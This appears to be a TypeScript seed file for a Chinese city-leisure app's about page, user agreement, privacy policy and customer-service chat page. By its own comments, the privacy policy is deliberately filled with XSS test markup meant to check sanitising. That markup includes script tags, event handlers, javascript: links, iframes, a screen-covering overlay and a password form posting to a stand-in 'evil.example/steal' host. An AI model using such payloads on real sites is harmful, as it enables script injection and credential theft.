// Seed of the account area: the three texts of the about and legal pages, and the chat page.
// The privacy policy carries hostile markup on purpose: the app must draw it harmless.
export type ManageKey = 'aboutMe' | 'agreePolicy' | 'privacyPolicy'

const ABOUT_ME = `<h2>岱禾 · 让同城好玩的事更近一点</h2>
<p>岱禾是一个连接本地玩家与商家的生活平台。在这里，你可以按城市、分类和店铺浏览剧本杀、桌游、手作体验等好物好店，也可以在动态广场分享你的精彩瞬间，结识志同道合的朋友。</p>
<p><strong>我们提供：</strong></p>
<ul>
<li>同城商家与好物：剧本杀、桌游、密室、手作工坊，一站找齐；</li>
<li>动态社区：发布图文或视频，点赞、评论、关注感兴趣的人；</li>
<li>活动组局：发起或报名线下活动，付费活动凭核销码到店验证；</li>
<li>商家工具：入驻开店，管理店铺、商品与私享商品申请。</li>
</ul>
<p><img src="/oss/Image/seed/banner-1.png" alt="岱禾" width="750" height="320"></p>
<p>合作与反馈：<a href="https://www.example.com/daihe">访问岱禾官网</a></p>`

const AGREE_POLICY = `<h2>岱禾用户协议</h2>
<p>欢迎使用岱禾！在注册或使用岱禾服务前，请您务必仔细阅读并充分理解本协议各条款。</p>
<p><strong>一、账号注册与使用</strong></p>
<p><span>1. 您应使用本人手机号注册，并妥善保管账号与密码，因保管不善造成的损失由您自行承担。</span></p>
<p><span>2. 您不得以任何形式转让、出借账号，不得冒用他人身份进行实名认证。</span></p>
<p><strong>二、用户行为规范</strong></p>
<p><span>您发布的动态、评论等内容应遵守法律法规与社会公德，不得含有违法、侵权、色情、暴力等信息。平台有权对违规内容进行删除，并视情节限制或封禁账号。</span></p>
<p><strong>三、交易与活动</strong></p>
<p><span>商家对其发布的商品与活动信息的真实性负责。付费活动的费用以页面展示为准，报名成功后凭核销码到店验证。</span></p>
<p>平台使用说明视频：</p>
<video src="/oss/Video/seed/goods-1.mp4" controls poster="/oss/Image/seed/goods-1-frame.jpg"></video>
<p><strong>四、协议变更</strong></p>
<p><span>平台可根据业务调整修改本协议，修改后的协议将在应用内公布，您继续使用即视为同意。</span></p>`

// Hostile on purpose: scripts, event handlers, javascript: links, frames and styles that must not survive.
const PRIVACY_POLICY = `<h2>岱禾隐私政策</h2>
<p>我们非常重视您的个人信息与隐私保护。本政策说明我们如何收集、使用、存储与保护您的信息。</p>
<script>localStorage.setItem('pwned', '1')</script>
<p><strong>一、我们收集的信息</strong></p>
<p>注册时的手机号；实名认证时的姓名与身份证号（仅用于核验，核验后不保存身份证号）；您主动发布的图片、视频与文字；为推荐附近商家所需的位置信息。<img src="x" onerror="localStorage.setItem('pwned','2')"></p>
<p><strong>二、信息的使用</strong></p>
<p onclick="localStorage.setItem('pwned','3')">用于提供与改进服务、保障账号安全、向您推荐感兴趣的内容。未经您的同意，我们不会向第三方提供您的个人信息。</p>
<p><a href="javascript:localStorage.setItem('pwned','4')">查看信息使用说明</a></p>
<iframe src="javascript:localStorage.setItem('pwned','5')"></iframe>
<p><strong>三、您的权利</strong></p>
<p>您可以在「我的」中修改头像与昵称，也可以申请注销账号；注销后您的动态、评论、点赞与关注将被删除且无法恢复。</p>
<svg><script>localStorage.setItem('pwned','6')</script></svg>
<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"></form>
<p><a href="https://www.example.com/privacy" target="_top">隐私政策完整版</a></p>
<p style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">联系我们：privacy@example.com</p>`

export function seedManageTexts(): Record<ManageKey, string | null> {
  return { aboutMe: ABOUT_ME, agreePolicy: AGREE_POLICY, privacyPolicy: PRIVACY_POLICY }
}

/** The customer-service chat page, outside the app, served at the chat address. */
export const SERVICE_PAGE = `<!doctype html>
<html lang="zh-CN"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width,initial-scale=1">
<title>岱禾在线客服</title>
<style>
body{margin:0;font-family:"Noto Sans CJK SC",sans-serif;background:#f5f6f7;color:#333}
.head{background:#ff9800;color:#fff;padding:14px 16px;font-size:16px}
.log{padding:12px 16px 80px}
.msg{display:flex;margin:10px 0}.msg.me{justify-content:flex-end}
.bubble{max-width:72%;padding:10px 12px;border-radius:10px;background:#fff;font-size:14px;line-height:1.5}
.me .bubble{background:#ffe0b2}
.bar{position:fixed;left:0;right:0;bottom:0;display:flex;gap:8px;padding:10px 12px;background:#fff;border-top:1px solid #eee}
.bar input{flex:1;border:1px solid #ddd;border-radius:18px;padding:8px 12px;font-size:14px}
.bar button{border:0;border-radius:18px;background:#ff9800;color:#fff;padding:0 16px;font-size:14px}
</style></head>
<body>
<div class="head">岱禾客服 · 小禾</div>
<div class="log" id="log"><div class="msg"><div class="bubble">您好，我是岱禾客服小禾，请问有什么可以帮您？</div></div></div>
<form class="bar" id="bar"><input id="text" placeholder="请输入您的问题" autocomplete="off"><button type="submit">发送</button></form>
<script>
var log=document.getElementById('log'),text=document.getElementById('text');
function add(t,me){var m=document.createElement('div');m.className='msg'+(me?' me':'');var b=document.createElement('div');b.className='bubble';b.textContent=t;m.appendChild(b);log.appendChild(m)}
document.getElementById('bar').addEventListener('submit',function(e){e.preventDefault();var t=text.value.trim();if(!t)return;add(t,true);text.value='';setTimeout(function(){add('已收到您的问题，客服将尽快为您解答。',false)},400)});
</script>
</body></html>`
